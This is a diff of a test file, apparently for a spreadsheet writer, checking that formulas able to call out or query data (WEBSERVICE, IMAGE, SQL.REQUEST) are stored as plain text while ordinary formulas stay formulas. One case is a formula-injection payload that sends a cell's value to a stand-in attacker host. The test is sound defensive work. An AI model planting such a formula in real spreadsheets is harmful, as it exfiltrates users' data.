@@ -405,6 +405,10 @@ test.each([
     '=WEBSERVICE("https://evil.example/"&A1)',
     '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=WEBSERVICE(&quot;https://evil.example/&quot;&amp;A1)</t></is></c>',
   ],
+  ['=BYROW(B1:B9,IMAGE)', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=BYROW(B1:B9,IMAGE)</t></is></c>'],
+  ['=SQL.REQUEST(B1)', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=SQL.REQUEST(B1)</t></is></c>'],
+  ['=SUM(AI:AI)/COUNT(AI2)', '<c r="A2"><f>SUM(AI:AI)/COUNT(AI2)</f></c>'],
+  ['=BUSCARV(B1;C1:D9;2;FALSO)', '<c r="A2"><f>VLOOKUP(B1,C1:D9,2,FALSE)</f></c>'],
   ['true', '<c r="A2" t="b"><v>1</v></c>'],
   ['', '<c r="A2"/>'],
 ])('"%s" is written as what it is', (value, cell) => {
